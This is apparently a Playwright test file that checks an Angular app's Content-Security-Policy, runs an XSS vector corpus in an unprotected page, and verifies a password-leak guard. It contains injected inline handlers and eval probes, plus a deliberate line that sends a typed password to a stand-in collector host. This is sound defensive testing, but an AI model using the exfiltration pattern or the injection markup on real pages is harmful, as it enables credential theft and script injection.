/*
 * Tests the Content-Security-Policy, the corpus of hostile texts and the password guard
 * themselves, so that silence from them in other tests carries meaning. The first group reads the
 * index file and service address of each build from angular.json and compares the parsed policy
 * with them, without opening a browser page. The second group provokes the served page and
 * compares what it refuses with what the policy fixture has counted. The last two tests open a
 * browser context of their own: one lets the corpus run with nothing in its way, the other leaks a
 * typed password on purpose.
 */
import { readFileSync } from 'node:fs';
import { environment as production } from '../src/environments/environment';
import { environment as development } from '../src/environments/environment.development';
import { environment as local } from '../src/environments/environment.local';
import { expect, test } from './support/fixtures';
import { LOCAL_SERVICE_ORIGIN } from './support/local-service';
import { SecretGuard } from './support/secret-guard';
import { EVIL_HOST, XSS_VECTORS } from './support/xss-vectors';

interface BuildConfiguration {
  index?: string | { input: string };
  fileReplacements?: { replace: string; with: string }[];
}

const ANGULAR = JSON.parse(readFileSync('angular.json', 'utf8')) as {
  projects: {
    pickboard: { architect: { build: { configurations: Record<string, BuildConfiguration> } } };
  };
};
const CONFIGURATIONS = ANGULAR.projects.pickboard.architect.build.configurations;
const ENVIRONMENTS: Record<string, { apiUrl: string }> = {
  'src/environments/environment.ts': production,
  'src/environments/environment.local.ts': local,
  'src/environments/environment.development.ts': development,
};

/**
 * Turns the meta tag's policy into a map from directive name to its sources in written order, so
 * "script-src 'self'; img-src 'self' https:" gives two entries. The pattern needs content to
 * follow http-equiv directly and to be in double quotes, because the sources themselves contain
 * single quotes. Empty pieces, such as the one after a closing semicolon, are dropped.
 */
function policyOf(html: string): Map<string, string[]> {
  const content = /http-equiv="Content-Security-Policy"\s+content="([^"]+)"/.exec(html)?.[1] ?? '';
  return new Map(
    content
      .split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .filter((parts) => parts[0])
      .map(([name = '', ...sources]) => [name, sources]),
  );
}

test.describe('the Content-Security-Policy of each build', () => {
  for (const name of ['production', 'local', 'development']) {
    test(`${name}: scripts only from the app, no eval, the build's own service, avatars from it or over HTTPS`, () => {
      // A build that names no index or replacement of its own falls back to src/index.html and
      // environment.ts below, the files that are used unless a configuration swaps them.
      const configuration = CONFIGURATIONS[name] ?? {};
      const index = configuration.index;
      const html = readFileSync(
        typeof index === 'object' ? index.input : (index ?? 'src/index.html'),
        'utf8',
      );
      const environmentFile =
        configuration.fileReplacements?.find((r) => r.replace.endsWith('environment.ts'))?.with ??
        'src/environments/environment.ts';
      // The origin leaves out any path in apiUrl, so scheme, host and port are what the policy is
      // compared with.
      const service = new URL(ENVIRONMENTS[environmentFile]?.apiUrl ?? '').origin;
      const policy = policyOf(html);
      expect(policy.get('script-src')).toEqual(["'self'"]);
      expect(policy.get('default-src')).toEqual(["'self'"]);
      expect(policy.get('object-src')).toEqual(["'none'"]);
      // toEqual allows no further source here, while the picture sources below are only checked
      // for the two they must contain.
      expect(policy.get('connect-src')).toEqual(["'self'", service]);
      expect(policy.get('img-src')).toContain('https:');
      // The stand-in serves the demo avatars itself, over plain HTTP.
      expect(policy.get('img-src')).toContain(service);
      // Apart from its service, each index file is the one the others are.
      const shared = html.replaceAll(service, 'SERVICE');
      expect(shared).toBe(
        readFileSync('src/index.html', 'utf8').replaceAll(
          new URL(production.apiUrl).origin,
          'SERVICE',
        ),
      );
    });
  }
});

test.describe('the policy in the served app', () => {
  test.use({ policyRefusalsExpected: true });

  test('refuses eval and scripts added to the page, and says so', async ({ page, policy }) => {
    // A script of the app's own origin may run, but not turn text into code.
    await page.route('**/probe.js', (route) =>
      route.fulfill({
        contentType: 'text/javascript',
        body:
          'var r = window.__probe = [];' +
          'try { r.push(String(eval("6 * 7"))); } catch (e) { r.push(e.name); }' +
          'try { r.push(String(new Function("return 1")())); } catch (e) { r.push(e.name); }' +
          'try { setTimeout("window.__injected = 1", 0); r.push("timer"); } catch (e) { r.push(e.name); }',
      }),
    );
    await page.goto('/signin');
    await expect(page.locator('ion-input[name=usuario]')).toBeVisible();
    // Tries three ways in: a script file from the app's own origin, which may load, an inline
    // script and an inline handler, which may not run.
    await page.evaluate(() => {
      const probe = document.createElement('script');
      probe.src = 'probe.js';
      document.body.append(probe);
      const script = document.createElement('script');
      script.textContent = 'window.__injected = "script"';
      document.body.append(script);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="assets/imgs/logo.png" onload="window.__injected = 1">';
      document.body.append(holder);
    });
    const probe = () => page.evaluate(() => (window as unknown as { __probe?: string[] }).__probe);
    // The script file loads after evaluate returns, hence the poll. eval and Function throw
    // EvalError, but setTimeout with a text does not throw when refused, so "timer" is pushed all
    // the same and only __injected can show whether the text ran.
    await expect.poll(probe).toEqual(['EvalError', 'EvalError', 'timer']);
    // The timer and the picture's load event come later, and something that must not happen can
    // only be checked after giving it time.
    await page.waitForTimeout(300);
    const injected = await page.evaluate(
      () => (window as unknown as { __injected?: unknown }).__injected,
    );
    expect(injected).toBeUndefined();
    // Inline script, inline handler, eval, Function and the timer text, each refused.
    expect(policy.scriptRefusals.length).toBeGreaterThanOrEqual(3);
  });

  test('counts what the page is refused, not what documents that never render are', async ({
    page,
    policy,
  }) => {
    await page.goto('/signin');
    await expect(page.locator('ion-input[name=usuario]')).toBeVisible();
    const markup = '<img src="assets/imgs/logo.png" onload="window.__injected = 1">';
    await page.evaluate((html) => {
      new DOMParser().parseFromString(html, 'text/html');
      document.implementation.createHTMLDocument('inert').body.innerHTML = html;
    }, markup);
    await page.waitForTimeout(300);
    // Neither document above is the one on screen, so their handlers must leave the count at zero.
    // This also gives the next step a clean start.
    expect(policy.refusals).toEqual([]);

    await page.evaluate((html) => {
      const holder = document.createElement('div');
      holder.innerHTML = html;
      document.body.append(holder);
    }, markup);
    // The same markup in the live page adds exactly one entry. Handler attributes fall under
    // script-src-attr, which takes its sources from script-src when it is not set.
    await expect.poll(() => policy.scriptRefusals).toEqual(['script-src-attr refused inline']);
  });
});

test('the corpus does run where nothing stands in its way', async ({ browser, baseURL }) => {
  // A bare page of the app's origin with no policy and no sanitiser: each vector put in as is.
  const context = await browser.newContext({ baseURL });
  const page = await context.newPage();
  // Vectors report their number by a dialog, a request or a write to __pwned. The set counts a
  // vector once even if it reports several times.
  const fired = new Set<number>();
  // An open dialog blocks the page, so each is dismissed or the remaining vectors would never get
  // their turn.
  page.on('dialog', (dialog) => {
    fired.add(Number(dialog.message()));
    void dialog.dismiss();
  });
  await page.route(`**://${EVIL_HOST}/**`, (route) => {
    // The number is the path of the address: "/12" becomes 12. The request is then aborted, so
    // nothing is fetched from that host.
    fired.add(Number(new URL(route.request().url()).pathname.slice(1)));
    return route.abort();
  });
  // The setter is defined before any vector is put in and keeps every value written, where a plain
  // variable would keep only the last.
  await page.route('**/bare.html', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body:
        '<!doctype html><body><script>window.__hits=[];' +
        'Object.defineProperty(window,"__pwned",{set:function(v){window.__hits.push(v)}});</script></body>',
    }),
  );
  await page.goto('/bare.html');
  await page.evaluate(
    (texts) => {
      for (const text of texts) {
        const holder = document.createElement('div');
        holder.innerHTML = text;
        document.body.append(holder);
      }
    },
    XSS_VECTORS.map((v) => v.text),
  );
  await page.waitForTimeout(1500);
  // The hits live in the page, so they must be read before the context is closed.
  for (const hit of await page.evaluate(() => (window as unknown as { __hits: number[] }).__hits)) {
    fired.add(hit);
  }
  await context.close();
  test
    .info()
    .annotations.push({ type: 'vectors that ran unprotected', description: String(fired.size) });
  console.log(
    `vectors that ran in a page without sanitiser or policy: ${fired.size} of ${XSS_VECTORS.length}`,
  );
  // A lower bound and not the whole corpus, since some markup cannot run this way: a script
  // element set through innerHTML, for one, is never executed.
  expect(fired.size).toBeGreaterThanOrEqual(25);
});

test('the guard catches a typed password in the console and in a request elsewhere', async ({
  browser,
  baseURL,
}) => {
  const context = await browser.newContext({ baseURL });
  const page = await context.newPage();
  // The guard is attached before the page loads, so that it is already watching when the password
  // is typed.
  const guard = new SecretGuard(page, LOCAL_SERVICE_ORIGIN);
  await guard.watchPasswordFields();
  await page.route('https://collector.example/**', (route) => route.abort());
  await page.goto('/signin');
  await page.locator('ion-input[name=clave] input').fill('Leaky-Pass-7');
  // Leaks the typed value by both routes at once. The request is aborted by the route above, yet
  // it must still be recorded as a leak.
  await page.evaluate(() => {
    const typed = document.querySelector<HTMLInputElement>('input[type=password]')?.value ?? '';
    console.log(`typed ${typed}`);
    const img = new Image();
    img.src = `https://collector.example/p.png?v=${typed}`;
  });
  await page.waitForTimeout(300);
  await expect(guard.verify()).rejects.toThrow(/a secret left the app/);
  expect(guard.leaks).toEqual([
    'console: typed Leaky-Pass-7',
    'request to https://collector.example/p.png?v=Leaky-Pass-7',
  ]);
  await context.close();
});
